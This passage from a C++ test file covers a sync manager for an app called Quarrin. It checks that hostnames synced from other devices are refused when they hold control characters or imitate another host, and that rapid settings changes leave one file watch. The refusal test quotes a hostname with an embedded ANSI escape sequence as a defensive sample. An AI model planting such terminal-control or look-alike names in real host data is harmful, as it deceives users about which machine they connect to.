    EXPECT_EQ(got ? std::optional(got->hostname) : std::nullopt, c.stored) << c.name << " " << c.hostname;
    if (got) {
      EXPECT_EQ(got->name, c.name);
    }
  }
  const auto summary = *b.sync->state->last_summary();
  EXPECT_EQ(summary.hosts_refused_count, 10);
  ASSERT_EQ(summary.hosts_refused.size(), 10u);
  EXPECT_EQ(summary.hosts_refused[0].reason, "Contains forbidden control character (U+001B)");
  EXPECT_EQ(summary.hosts_refused[3].reason, "Hostname contains invalid or non-ASCII characters");
  EXPECT_TRUE(says(notices(*b.sync),
                   "10 hosts from other devices were not applied: their name or address is one Quarrin does not "
                   "open from a link either, or their name imitates another host's (\u201Cprod\\u001B[2Jdb\u201D: "
                   "Contains forbidden control character (U+001B))."));
  // Those that imitate the real "prod-db" come after, each naming it.
  for (std::size_t i = 7; i < 10; ++i)
    EXPECT_EQ(summary.hosts_refused[i].reason, "Looks like the name of another host (\u201Cprod-db\u201D)");
}

// The inotify watches this process holds.
int inotify_watches() {
  int n = 0;
  for (const auto& e : fs::directory_iterator("/proc/self/fd")) {
    std::error_code ec;
    if (fs::read_symlink(e.path(), ec).string() == "anon_inode:inotify") ++n;
  }
  return n;
}

// The settings page sets the folder and then the preference at once: each replaces the transport
// while the other's watch may still be set up on the background threads. Neither may use a freed
// transport, and one watch, on the folder chosen last, remains.
TEST_F(SyncManagerTest, SettersInARowLeaveOneWatchOnTheFolderChosenLast) {
  testing::TempDir dir;
  store_settings(true);
  const int before = inotify_watches();
  auto m = make(nullptr, false);
  m->start();
  const fs::path first = dir.path() / "first", last = dir.path() / "last";
  for (int round = 0; round < 10; ++round) {
    m->set_custom_folder_path((round % 2 ? last : first).string());
    m->set_preferred_transport(round % 2 ? SyncTransportPreference::Automatic : SyncTransportPreference::LocalFolder);
  }
  ASSERT_TRUE(pump_until([&] {
    return m->is_settled() && m->availability->text == "Local Folder (last)" && inotify_watches() == before + 1;
  }));
  settle();
  EXPECT_EQ(inotify_watches(), before + 1);
  const auto passes = m->pass_count();
  RemoteSyncEnvelope other;
  other.device_id = "OTHER";
  other.snapshot.hosts = {synced_host("from-other")};
  std::ofstream(last / "Devices" / "OTHER.json") << write_envelope_json(other);
  ASSERT_TRUE(
      pump_until([&] { return clock->next_due() && *clock->next_due() < clock->uptime_ns() + 2'000'000'000ULL; }));
  clock->advance(1200ms);
  clock->run_due();
  ASSERT_TRUE(pump_until([&] { return m->pass_count() > passes && !m->state->is_syncing(); }));
  ASSERT_FALSE(store->applied.empty());
  EXPECT_EQ(store->applied.back().hosts[0].id, "from-other");
  m->stop();
}

}  // namespace
}  // namespace quarrin::app
